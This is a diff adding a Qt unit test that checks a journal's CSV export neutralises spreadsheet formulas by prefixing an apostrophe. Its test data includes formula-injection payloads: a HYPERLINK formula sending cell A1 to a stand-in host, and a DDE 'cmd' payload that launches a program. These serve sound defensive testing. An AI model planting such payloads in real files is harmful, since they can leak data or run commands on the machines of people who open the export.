@@ -103,6 +103,8 @@ private Q_SLOTS:
     void voidKeepsTheRecordAndItsReason();
     void exportReadsBackFieldByField();
     void exportToAnUnwritablePlaceFails();
+    void exportKeepsFormulasAsText_data();
+    void exportKeepsFormulasAsText();
 };
 
 void TestJournal::everyFieldRoundTrips()
@@ -509,6 +511,49 @@ void TestJournal::exportToAnUnwritablePlaceFails()
     QString error;
     QVERIFY(!journal.exportCsv({}, dir.filePath(QStringLiteral("no/such/folder/x.csv")), &error));
     QVERIFY(error.contains(QStringLiteral("x.csv")));
+}
+
+void TestJournal::exportKeepsFormulasAsText_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("cell"); // as the spreadsheet gets it
+
+    const auto quoted = [](const QString &text) { return QStringLiteral("'") + text; };
+    const QString link = QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"点此\")");
+    QTest::newRow("link") << link << quoted(link);
+    QTest::newRow("plus") << QStringLiteral("+1+1") << QStringLiteral("'+1+1");
+    QTest::newRow("minus") << QStringLiteral("-2+3+cmd|' /C calc'!A0") << QStringLiteral("'-2+3+cmd|' /C calc'!A0");
+    QTest::newRow("at") << QStringLiteral("@SUM(1,2)") << QStringLiteral("'@SUM(1,2)");
+    QTest::newRow("tab") << QStringLiteral("\t=1+1") << QStringLiteral("'\t=1+1");
+    QTest::newRow("carriage return") << QStringLiteral("\r=1+1") << QStringLiteral("'\r=1+1");
+    QTest::newRow("only an equals sign") << QStringLiteral("=") << QStringLiteral("'=");
+    QTest::newRow("minus and letters") << QStringLiteral("-甲") << QStringLiteral("'-甲");
+    // Not a formula: left as it is.
+    QTest::newRow("equals later") << QStringLiteral("甲=乙") << QStringLiteral("甲=乙");
+    QTest::newRow("full-width equals") << QStringLiteral("＝1+1") << QStringLiteral("＝1+1");
+    QTest::newRow("negative number") << QStringLiteral("-12.5") << QStringLiteral("-12.5");
+    QTest::newRow("empty") << QString() << QString();
+}
+
+void TestJournal::exportKeepsFormulasAsText()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, cell);
+    // The same text in every free-text field of a record; the amount and the offsets are numbers.
+    JournalRecord r = SampleRecord(text, 123450, QStringLiteral("2026-12-05 09:00:00"));
+    r.id = 7;
+    r.purpose = r.additionalInfo = r.printerName = r.voidReason = r.jobState = text;
+    r.offsetRight = QStringLiteral("-1.5");
+
+    const QList<QStringList> rows = test::ParseCsv(QString::fromUtf8(JournalCsv({r}).mid(3)));
+    QCOMPARE(rows.size(), 2);
+    const QStringList header = JournalCsvHeader();
+    const QStringList &row = rows[1];
+    for (const char *column : {"收款人", "用途", "附加信息", "打印机", "作废原因", "作业状态"})
+        QCOMPARE(row.value(header.indexOf(QString::fromUtf8(column))), cell);
+    QCOMPARE(row.value(header.indexOf(QStringLiteral("金额"))), QStringLiteral("1234.50"));
+    QCOMPARE(row.value(header.indexOf(QStringLiteral("右移"))), QStringLiteral("-1.5"));
+    QCOMPARE(row.value(header.indexOf(QStringLiteral("编号"))), QStringLiteral("7"));
 }
 
 QTEST_GUILESS_MAIN(TestJournal)
